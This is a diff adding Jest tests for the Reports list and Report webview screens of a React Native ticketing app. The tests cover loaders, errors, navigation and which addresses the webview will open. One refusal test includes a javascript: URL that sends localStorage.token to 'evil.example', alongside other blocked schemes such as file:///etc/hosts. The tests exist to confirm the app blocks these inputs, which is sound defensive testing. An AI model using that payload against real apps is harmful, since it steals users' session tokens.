@@ -1,0 +1,282 @@
+import http from 'node:http';
+import type { AddressInfo } from 'node:net';
+
+import { NavigationContainer } from '@react-navigation/native';
+import { createNativeStackNavigator } from '@react-navigation/native-stack';
+import { act, fireEvent, render, screen, waitFor } from '@testing-library/react-native';
+import { SafeAreaProvider } from 'react-native-safe-area-context';
+import { Provider } from 'react-redux';
+
+import { setApiBaseUrl } from '@/api/apiClient';
+import type { Report } from '@/api/types';
+import { FETCH_AUTH_SUCCESS } from '@/modules/auth';
+import {
+  FETCH_REPORTS_FAIL,
+  FETCH_REPORTS_REQUEST,
+  FETCH_REPORTS_SUCCESS,
+} from '@/modules/reports';
+import type { ReportsParamList } from '@/navigation/routes';
+import {
+  DEMO_EMAIL,
+  devControl,
+  makeFlowStore,
+  service,
+  signInOnWire,
+  startService,
+  stopService,
+  type FlowStore,
+} from '@/testing/flowHarness';
+
+import { REFUSED_PLAIN_HTTP, REFUSED_SCHEME } from './reportAddress';
+import { ReportScreen } from './ReportScreen';
+import { ReportsScreen } from './ReportsScreen';
+
+jest.setTimeout(20000);
+
+const metrics = {
+  frame: { x: 0, y: 0, width: 390, height: 844 },
+  insets: { top: 47, left: 0, right: 0, bottom: 34 },
+};
+
+const Stack = createNativeStackNavigator<ReportsParamList>();
+
+/** The Reports tab's stack, opened on the list or straight on one report. */
+function renderReports(flow: FlowStore, report?: Partial<Report>) {
+  return render(
+    <Provider store={flow.store}>
+      <SafeAreaProvider initialMetrics={metrics}>
+        <NavigationContainer>
+          <Stack.Navigator
+            screenOptions={{ headerShown: false }}
+            initialRouteName={report ? 'ReportScreen' : 'ReportsScreen'}
+          >
+            <Stack.Screen name="ReportsScreen" component={ReportsScreen} />
+            <Stack.Screen
+              name="ReportScreen"
+              component={ReportScreen}
+              initialParams={report as Report | undefined}
+            />
+          </Stack.Navigator>
+        </NavigationContainer>
+      </SafeAreaProvider>
+    </Provider>,
+  );
+}
+
+const webView = () => screen.getByTestId('reportWebView');
+const progress = (value: number) =>
+  act(() => fireEvent(webView(), 'loadProgress', { nativeEvent: { progress: value } }));
+
+let flow: FlowStore;
+
+beforeAll(async () => {
+  await startService();
+});
+
+afterAll(async () => {
+  await stopService();
+});
+
+beforeEach(async () => {
+  service().reset();
+  const token = await signInOnWire();
+  flow = makeFlowStore();
+  flow.store.dispatch({ type: FETCH_AUTH_SUCCESS, payload: { token, email: DEMO_EMAIL } });
+});
+
+afterEach(() => flow.stop());
+
+describe('ReportsScreen', () => {
+  it('shows the full loader, then one row per report in the service order, once', async () => {
+    await devControl('latency', { ms: 200, path: '/api/reports' });
+    renderReports(flow);
+
+    expect(screen.getByRole('header', { name: 'Reports' })).toBeTruthy();
+    expect(screen.getByTestId('reportsLoader')).toBeTruthy();
+    expect(screen.queryByTestId('reportsList')).toBeNull();
+    expect(screen.getByRole('tab', { name: 'Reports' })).toBeSelected();
+
+    await act(() => flow.seen(FETCH_REPORTS_SUCCESS));
+    const rows = await screen.findAllByRole('button', { name: /./ });
+    const names = rows
+      .filter((row) => /^reportRow-/.test(row.props.testID ?? ''))
+      .map((row) => row.props.accessibilityLabel);
+    expect(names).toEqual([
+      'Open tickets by severity',
+      'SLA overdue by property',
+      'Tickets per owner',
+      'Ticket volume, last 8 weeks',
+      'My open tickets',
+      'no name',
+    ]);
+    expect(screen.queryByTestId('reportsLoader')).toBeNull();
+    expect(flow.types().filter((t) => t === FETCH_REPORTS_REQUEST)).toHaveLength(1);
+  });
+
+  it('keeps the full loader after a failed first load and shows the service message', async () => {
+    await devControl('faults', {
+      path: '/api/reports',
+      kind: 'envelope',
+      code: 7,
+      msg: 'Reports are being rebuilt',
+      times: 1,
+    });
+    renderReports(flow);
+    await act(() => flow.seen(FETCH_REPORTS_FAIL));
+
+    expect(screen.getByTestId('reportsLoader')).toBeTruthy();
+    expect(screen.queryByTestId('reportsList')).toBeNull();
+    expect(flow.toasts).toEqual(['Reports are being rebuilt']);
+  });
+
+  it('tapping a row opens the report with its record; back returns to the list', async () => {
+    renderReports(flow);
+    fireEvent.press(await screen.findByText('My open tickets'));
+
+    expect(await screen.findByRole('header', { name: 'My open tickets' })).toBeTruthy();
+    // the address exactly as the service gave it: nothing added, not even the token
+    expect(webView().props.source).toEqual({ uri: `${service().url}/reports/my-open?agent=1` });
+    expect(screen.queryByTestId('bottomTabBar')).toBeNull();
+
+    fireEvent.press(screen.getByRole('button', { name: 'Back' }));
+    expect(await screen.findByRole('header', { name: 'Reports' })).toBeTruthy();
+    expect(screen.getByText('My open tickets')).toBeTruthy();
+    // the list is not loaded again on the way back
+    expect(flow.types().filter((t) => t === FETCH_REPORTS_REQUEST)).toHaveLength(1);
+  });
+
+  describe('with a list the demo service never sends', () => {
+    let stub: http.Server;
+    let payload: unknown;
+
+    beforeAll(async () => {
+      stub = http.createServer((_req, res) => {
+        res.setHeader('content-type', 'application/json');
+        res.end(JSON.stringify({ success: true, payload }));
+      });
+      await new Promise<void>((resolve) => stub.listen(0, '127.0.0.1', resolve));
+    });
+
+    beforeEach(() => {
+      setApiBaseUrl(`http://127.0.0.1:${(stub.address() as AddressInfo).port}/api/`);
+    });
+
+    afterEach(() => setApiBaseUrl(service().apiUrl));
+
+    afterAll(async () => {
+      await new Promise((resolve) => stub.close(resolve));
+    });
+
+    it('an empty list shows no rows and no picture under the header', async () => {
+      payload = [];
+      renderReports(flow);
+      await act(() => flow.seen(FETCH_REPORTS_SUCCESS));
+      expect(await screen.findByTestId('reportsList')).toBeTruthy();
+      expect(screen.queryByTestId('reportsLoader')).toBeNull();
+      expect(screen.queryByTestId(/^reportRow-/)).toBeNull();
+    });
+
+    it('rows with odd names or the same address twice still draw and open what was tapped', async () => {
+      const twice = 'https://desk.example/reports/same';
+      payload = [
+        { name: 'First', url: twice },
+        { name: 'Second', url: twice },
+        { name: 42, url: 'https://desk.example/reports/n' },
+        { name: '   ' },
+      ];
+      renderReports(flow);
+      await act(() => flow.seen(FETCH_REPORTS_SUCCESS));
+      expect(await screen.findByText('Second')).toBeTruthy();
+      expect(screen.getAllByText('no name')).toHaveLength(2);
+
+      fireEvent.press(screen.getByText('Second'));
+      expect(await screen.findByRole('header', { name: 'Second' })).toBeTruthy();
+      expect(webView().props.source).toEqual({ uri: twice });
+    });
+  });
+});
+
+describe('ReportScreen', () => {
+  const report = { name: 'Tickets per owner', url: 'https://desk.example/reports/owners' };
+
+  it.each<[string, (() => void)[], boolean]>([
+    ['a page under half loaded keeps the loader', [() => progress(0.3), () => progress(0.5)], true],
+    ['a page past half loaded drops it', [() => progress(0.3), () => progress(0.51)], false],
+    ['the end of loading drops it', [() => act(() => fireEvent(webView(), 'loadEnd'))], false],
+    [
+      'once dropped it stays off, whatever the page reports next',
+      [
+        () => progress(0.8),
+        () => act(() => fireEvent(webView(), 'loadStart')),
+        () => progress(0.1),
+      ],
+      false,
+    ],
+  ])('%s', async (_name, events, loaderOn) => {
+    renderReports(flow, report);
+    await screen.findByRole('header', { name: 'Tickets per owner' });
+    expect(screen.getByTestId('reportLoader')).toBeTruthy();
+    for (const event of events) event();
+    expect(screen.queryByTestId('reportLoader') !== null).toBe(loaderOn);
+  });
+
+  it('a report without a name or address opens an empty view titled "no name"', async () => {
+    renderReports(flow, {});
+    expect(await screen.findByRole('header', { name: 'no name' })).toBeTruthy();
+    expect(webView().props.source).toEqual({ html: '' });
+    expect(screen.queryByTestId('reportLoader')).toBeNull();
+  });
+
+  it('keeps a long name whole in the header', async () => {
+    const name = 'Ticket volume across every property and product, last eight weeks, by severity';
+    renderReports(flow, { name, url: report.url });
+    const title = await screen.findByRole('header', { name });
+    expect(title.props.numberOfLines).toBeUndefined();
+  });
+
+  it.each<[string, string, string]>([
+    [
+      'a script address',
+      'javascript:fetch("https://evil.example/?"+localStorage.token)',
+      REFUSED_SCHEME,
+    ],
+    ['an app scheme', 'orvanta://logout', REFUSED_SCHEME],
+    ['plain http over a network', 'http://desk.example/reports/owners', REFUSED_PLAIN_HTTP],
+  ])('refuses %s with a message instead of loading it', async (_name, url, reason) => {
+    renderReports(flow, { name: 'Suspicious', url });
+    expect(await screen.findByText('This report cannot be opened')).toBeTruthy();
+    expect(screen.getByText(reason)).toBeTruthy();
+    expect(screen.queryByTestId('reportWebView')).toBeNull();
+    expect(screen.queryByTestId('reportLoader')).toBeNull();
+  });
+
+  it('lets the page open only safe web pages, never another scheme', async () => {
+    renderReports(flow, report);
+    await screen.findByRole('header', { name: 'Tickets per owner' });
+    const opens = (url: string) =>
+      webView().props.onShouldStartLoadWithRequest({ url, isTopFrame: true });
+
+    expect(opens('https://desk.example/reports/owners?page=2')).toBe(true);
+    expect(opens('about:blank')).toBe(true);
+    expect(opens('http://127.0.0.1:8080/reports/sla')).toBe(true);
+    for (const url of [
+      'tel:+441234567',
+      'intent://pay#Intent;end',
+      'orvanta://logout',
+      'javascript:alert(1)',
+      'file:///etc/hosts',
+      'http://desk.example/plain',
+    ]) {
+      expect([url, opens(url)]).toEqual([url, false]);
+    }
+    expect(webView().props.setSupportMultipleWindows).toBe(false);
+  });
+
+  it('a failing page still ends the loader and reports nothing', async () => {
+    renderReports(flow, { name: 'Gone', url: `${service().url}/reports/no-such-report` });
+    await screen.findByRole('header', { name: 'Gone' });
+    await act(() => fireEvent(webView(), 'loadEnd', { nativeEvent: { description: '404' } }));
+    await waitFor(() => expect(screen.queryByTestId('reportLoader')).toBeNull());
+    expect(flow.toasts).toEqual([]);
+  });
+});
